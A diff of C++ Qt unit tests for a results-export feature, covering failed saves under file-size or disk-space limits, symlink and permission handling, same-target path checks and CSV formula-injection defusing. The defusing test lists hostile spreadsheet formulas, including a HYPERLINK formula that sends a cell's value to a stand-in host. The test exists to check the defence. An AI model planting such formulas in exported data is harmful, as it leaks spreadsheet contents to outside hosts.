@@ -1,11 +1,18 @@
+#include <sys/mount.h>
+#include <sys/resource.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <QDir>
 #include <QFile>
 #include <QTemporaryDir>
 #include <QtTest>
+#include <csignal>
+#include <functional>
+#include <optional>
 
 #include "commands/command_world.h"
+#include "commands/lists/result_places.h"
 #include "commands/lists/results_export.h"
 #include "commands/lists/row_list.h"
 #include "commands/names/main_window_names.h"
@@ -36,6 +43,87 @@ QByteArray readAll(const QString& path) {
 
 QByteArray bytes(const char* text) { return QByteArray(text); }
 
+void writeFile(const QString& path, const QByteArray& content) {
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(content) == content.size());
+}
+
+// The names in `folder` that begin with `name`: the target alone when no file was left beside
+// it.
+QStringList namesLike(const QString& folder, const QString& name) {
+    return QDir(folder).entryList({name + '*'}, QDir::AllEntries | QDir::Hidden);
+}
+
+// Lowers this process's file size limit for as long as it lives: a write past it fails with
+// EFBIG (the signal that would end the process is ignored meanwhile).
+class FileSizeLimit {
+public:
+    explicit FileSizeLimit(rlim_t bytes) {
+        getrlimit(RLIMIT_FSIZE, &old_);
+        signal_ = std::signal(SIGXFSZ, SIG_IGN);
+        rlimit lowered = old_;
+        lowered.rlim_cur = bytes;
+        ok_ = setrlimit(RLIMIT_FSIZE, &lowered) == 0;
+    }
+    ~FileSizeLimit() {
+        setrlimit(RLIMIT_FSIZE, &old_);
+        std::signal(SIGXFSZ, signal_);
+    }
+    bool ok() const { return ok_; }
+
+private:
+    rlimit old_{};
+    void (*signal_)(int) = SIG_DFL;
+    bool ok_ = false;
+};
+
+// A small tmpfs mounted on `folder` for as long as it lives; only root can mount one.
+class SmallDisk {
+public:
+    explicit SmallDisk(const QString& folder) : folder_(QFile::encodeName(folder)) {
+        mounted_ = geteuid() == 0 &&
+                   ::mount("tmpfs", folder_.constData(), "tmpfs", 0, "size=128k,mode=0700") == 0;
+    }
+    ~SmallDisk() {
+        if (mounted_) ::umount2(folder_.constData(), MNT_DETACH);
+    }
+    bool mounted() const { return mounted_; }
+    // Fills what is left of it with one file.
+    void fill() const {
+        QFile filler(QFile::decodeName(folder_) + "/filler");
+        if (!filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered)) return;
+        const QByteArray block(4096, 'f');
+        while (filler.write(block) == block.size()) {
+        }
+    }
+
+private:
+    QByteArray folder_;
+    bool mounted_ = false;
+};
+
+using Exporter = std::function<void(World&)>;
+
+// The window's three file exports, each saving every row.
+struct NamedExporter {
+    const char* name;
+    Exporter run;
+};
+const NamedExporter kExporters[] = {
+    {"text",
+     [](World& w) { saveResultsAsText(w.world, main_window::kSaveResultsAsText, w.window); }},
+    {"comma",
+     [](World& w) {
+         saveResultsAsCommaDelimited(w.world, main_window::kSaveResultsAsCommaDelimited, w.window);
+     }},
+    {"places",
+     [](World& w) {
+         std::vector<int> rows(static_cast<std::size_t>(w.results.count()));
+         for (std::size_t i = 0; i < rows.size(); ++i) rows[i] = static_cast<int>(i);
+         saveResultsWithPlaces(w.world, main_window::kSaveResultsWithPlaces, w.window, rows);
+     }},
+};
+
 }  // namespace
 
 class TestResultsExport : public QObject {
@@ -56,6 +144,57 @@ class TestResultsExport : public QObject {
         w.desktop.saveAnswers.enqueue(path);
         exporter(w.world, main_window::kSaveResultsAsText, w.window);
         return readAll(path);
+    }
+
+    // Saves that can't be written whole, with an earlier export in the folder: each export and
+    // writeResults fail with the system's `reason`, under the step that writes; the earlier file
+    // stays byte for byte and nothing is left beside it. Saves of `sizes` rows (a row about 30
+    // bytes: a part of a page to more than any buffer holds). `prepare` runs once the earlier
+    // files are in place.
+    void checkSavesThatCantBeWrittenWhole(const QString& folder, const QString& reason,
+                                          const std::vector<int>& sizes,
+                                          const std::function<void()>& prepare) {
+        const QByteArray earlier = "earlier export\r\n";
+        for (const NamedExporter& exporter : kExporters) {
+            for (const int size : sizes) {
+                writeFile(folder + QString("/%1-%2.out").arg(exporter.name).arg(size), earlier);
+            }
+        }
+        writeFile(folder + "/direct.out", earlier);
+        prepare();
+        const QList<int> steps[] = {{108}, {110}, {106}};
+        for (int e = 0; e < 3; ++e) {
+            const NamedExporter& exporter = kExporters[e];
+            for (const int size : sizes) {
+                const QString name = QString("%1-%2.out").arg(exporter.name).arg(size);
+                const QString path = folder + '/' + name;
+                World w;
+                QStringList rows;
+                for (int i = 0; i < size; ++i) rows << QString("row %1 of the results").arg(i);
+                fill(w, rows);
+                w.desktop.saveAnswers.enqueue(path);
+                w.desktop.answers.enqueue(Desktop::Answer::Yes);  // overwrite
+                exporter.run(w);
+                QCOMPARE(testing::reportedSteps(w.desktop), steps[e]);
+                const QString report = w.desktop.messages.back().text;
+                QVERIFY2(report.startsWith("Can't write \"" + path + "\": " + reason + "\r\n"),
+                         qPrintable(report));
+                QCOMPARE(w.pointers.back(), Pointer::Arrow);
+                QCOMPARE(readAll(path), earlier);
+                QCOMPARE(namesLike(folder, name), QStringList({name}));
+            }
+        }
+        World w;
+        fill(w, QStringList(3000, "row of the results"));
+        try {
+            writeResults(w.results, ResultsFormat::CommaDelimited, folder + "/direct.out", w.files,
+                         w.desktop);
+            QFAIL("a save that couldn't be written whole succeeded");
+        } catch (const ResultsWriteError& error) {
+            QCOMPARE(error.reason(), reason);
+        }
+        QCOMPARE(readAll(folder + "/direct.out"), earlier);
+        QCOMPARE(namesLike(folder, "direct.out"), QStringList({"direct.out"}));
     }
 
 private slots:
@@ -303,6 +442,108 @@ private slots:
             writeResults(w.results, ResultsFormat::CommaDelimited, folder, w.files, w.desktop));
         QVERIFY(QFileInfo(folder).isDir());
         QCOMPARE(readAll(plain), bytes("old"));
+    }
+
+    // A file size limit: writes stop short, then fail with EFBIG. Runs for any user.
+    void savesPastAFileSizeLimitLeaveTheEarlierFile() {
+        const QString folder = dir_.filePath("limited");
+        QVERIFY(QDir().mkpath(folder));
+        std::optional<FileSizeLimit> limit;
+        checkSavesThatCantBeWrittenWhole(folder, "File too large", {300, 3000},
+                                         [&] { limit.emplace(4096); });
+        QVERIFY(limit->ok());
+    }
+
+    // A full disk: the write error (ENOSPC) comes before the file replaces the earlier one.
+    void savesOntoAFullDiskLeaveTheEarlierFile() {
+        const QString folder = dir_.filePath("small-disk");
+        QVERIFY(QDir().mkpath(folder));
+        const SmallDisk disk(folder);
+        if (!disk.mounted()) QSKIP("mounting a small tmpfs needs root");
+        checkSavesThatCantBeWrittenWhole(folder, "No space left on device", {1, 300, 3000},
+                                         [&] { disk.fill(); });
+    }
+
+    // A save replaces the file a link leads to and keeps the link, keeps the permissions of the
+    // file it replaces, and gives a new file those the umask leaves.
+    void savesKeepLinksAndPermissions() {
+        World w;
+        fill(w, {"abc"});
+        const QString target = dir_.filePath("linked-target.csv");
+        const QString link = dir_.filePath("link-to-target.csv");
+        writeFile(target, "old");
+        QVERIFY(QFile::link(target, link));
+        QVERIFY(QFile::setPermissions(target, QFile::ReadOwner | QFile::WriteOwner));
+        writeResults(w.results, ResultsFormat::CommaDelimited, link, w.files, w.desktop);
+        QVERIFY(QFileInfo(link).isSymLink());
+        QCOMPARE(readAll(target), bytes("abc,\r\n"));
+        struct stat status {};
+        QVERIFY(::stat(QFile::encodeName(target).constData(), &status) == 0);
+        QCOMPARE(status.st_mode & 0777, mode_t(0600));
+
+        const mode_t mask = ::umask(022);
+        const QString fresh = dir_.filePath("fresh-permissions.csv");
+        writeResults(w.results, ResultsFormat::CommaDelimited, fresh, w.files, w.desktop);
+        ::umask(mask);
+        QVERIFY(::stat(QFile::encodeName(fresh).constData(), &status) == 0);
+        QCOMPARE(status.st_mode & 0777, mode_t(0644));
+    }
+
+    // Two names of one file, as a save reaches it, and names of different files.
+    void sameSaveTargets() {
+        const QString folder = dir_.filePath("targets");
+        QVERIFY(QDir().mkpath(folder + "/sub"));
+        writeFile(folder + "/a.csv", "a");
+        writeFile(folder + "/b.csv", "b");
+        QVERIFY(QFile::link(folder + "/a.csv", folder + "/link.csv"));
+        QVERIFY(QFile::link(folder + "/new.csv", folder + "/dangling.csv"));
+        QCOMPARE(::link(QFile::encodeName(folder + "/a.csv").constData(),
+                        QFile::encodeName(folder + "/hard.csv").constData()),
+                 0);
+        const QString f = folder;
+        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/a.csv"));
+        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/sub/../a.csv"));
+        QVERIFY(sameSaveTarget(f + "/a.csv", f + "/./link.csv"));
+        QVERIFY(sameSaveTarget(f + "/hard.csv", f + "/link.csv"));
+        QVERIFY(sameSaveTarget(f + "/new.csv", f + "/sub/../new.csv"));
+        QVERIFY(sameSaveTarget(f + "/dangling.csv", f + "/new.csv"));
+        QVERIFY(!sameSaveTarget(f + "/a.csv", f + "/b.csv"));
+        QVERIFY(!sameSaveTarget(f + "/new.csv", f + "/sub/new.csv"));
+        QVERIFY(!sameSaveTarget(f + "/a.csv", f + "/A.csv"));
+    }
+
+    // What a spreadsheet would run as a formula gets an apostrophe before it; plain numbers and
+    // other texts stand as they are.
+    void formulasAreDefused() {
+        const QStringList defused = {"=1+1", "=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")",
+                                     "+A1",  "-A1",
+                                     "-1+1", "@SUM(A1)",
+                                     "\tx",  "\rx",
+                                     "-",    "+",
+                                     "-.",   "-1e",
+                                     "--5",  "+3 ",
+                                     "-5,5"};
+        for (const QString& field : defused) {
+            QVERIFY2(runsAsFormula(field), qPrintable(field));
+            QCOMPARE(defusedField(field), '\'' + field);
+        }
+        const QStringList plain = {"",      "-5",  "+3",  "-1.5", "+.5", "-5.", "-1e5",
+                                   "+2E-3", "1+1", " =1", "a=b",  "'=1", "x\t", "12"};
+        for (const QString& field : plain) {
+            QVERIFY2(!runsAsFormula(field), qPrintable(field));
+            QCOMPARE(defusedField(field), field);
+        }
+    }
+
+    // The classic exports write formulas as they are: their bytes are the window's.
+    void classicExportsKeepFormulasAsTheyAre() {
+        World w;
+        fill(w, {"=1+1", "-A1", "@x"});
+        QCOMPARE(exportTo(w, saveResultsAsCommaDelimited, "formulas.csv"),
+                 bytes("=1+1,-A1,@x,\r\n"));
+        QCOMPARE(exportTo(w, saveResultsAsText, "formulas.txt"),
+                 bytes("Results\tResults\t\r\n=1+1   \t       \t\r\n-A1    \t       \t\r\n"
+                       "@x     \t       \t\r\n\r\n"));
     }
 
     // Rows added while an export yields don't reach the file it is writing.
